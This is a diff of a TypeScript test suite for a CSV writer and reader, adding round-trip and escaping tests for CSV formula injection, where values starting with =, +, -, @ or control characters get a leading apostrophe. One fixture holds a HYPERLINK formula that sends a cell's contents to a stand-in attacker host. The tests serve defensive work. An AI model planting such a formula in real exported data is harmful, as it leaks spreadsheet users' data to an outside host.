@@ -10,6 +10,8 @@ const hard: string[][] = [
   ['rt3', '<b>&amp;</b>', '', '1', '"@"', '😀👍🏽 emoji'],
   ['rt4', '张三', 'R&D <team>', '', '', '""'],
   ['rt5', ',', '"', 'x\ny', 'x\r\ny', 'end,'],
+  ['rt6', '=HYPERLINK("http://evil.example/?"&A2,"…")', '@SUM(A1)', '+86 138', '-', "'=x"],
+  ['rt7', '-5', "'-5", "''@", '+', "'"],
 ];
 
 describe('CSV writer', () => {
@@ -24,6 +26,25 @@ describe('CSV writer', () => {
     [' spaced ', ' spaced '],
     ['<>&', '<>&'],
     ['中文😀', '中文😀'],
+    // Formula starts get the text mark; plain numbers and other starts do not.
+    ['=1+2', "'=1+2"],
+    ['+86 138', "'+86 138"],
+    ['-', "'-"],
+    ['-x', "'-x"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\tx', "'\tx"],
+    ['\rx', '"\'\rx"'],
+    ['=HYPERLINK("http://e/?"&A2,"x")', '"\'=HYPERLINK(""http://e/?""&A2,""x"")"'],
+    ['-5', '-5'],
+    ['+3.25', '+3.25'],
+    ['-.5', '-.5'],
+    ['-1e5', '-1e5'],
+    ['a=b', 'a=b'],
+    [' =x', ' =x'],
+    ["'plain", "'plain"],
+    // A mark already in front is kept as part of the value.
+    ["'=x", "''=x"],
+    ["'-5", "'-5"],
   ];
   it.each(cases)('field %j is written as %j', (value, written) => {
     expect(csvField(value)).toBe(written);
@@ -60,6 +81,9 @@ describe('CSV reader', () => {
     ['no final line feed', 'a', [['a']]],
     ['empty text', '', []],
     ['BOM only', '\uFEFF', []],
+    ['text mark before a formula start taken off', "'=1,'+2 3,'@x,''=y,\"'-a,b\"", [['=1', '+2 3', '@x', "'=y", '-a,b']]],
+    ['text mark kept elsewhere', "'-5,'a,'", [["'-5", "'a", "'"]]],
+    ['text mark taken off before trimming', "'\t,'- ", [['', '-']]],
   ];
   it.each(cases)('%s', (_name, text, rows) => {
     expect(parseCSV(text)).toEqual(rows);
@@ -83,7 +107,7 @@ describe('CSV round trip', () => {
   });
 
   it('keeps white space at the edges untouched without trimming', () => {
-    const rows = [[' lead', 'trail ', '\nstarts', 'ends\r\n', '\t', '\n', '\r\n']];
+    const rows = [[' lead', 'trail ', '\nstarts', 'ends\r\n', '\t', '\n', '\r\n', '\tformula', '\r\nfirst', "'\t"]];
     expect(parseCSV(toCSV(rows, { bom: true }), { trim: false })).toEqual(rows);
   });
 });
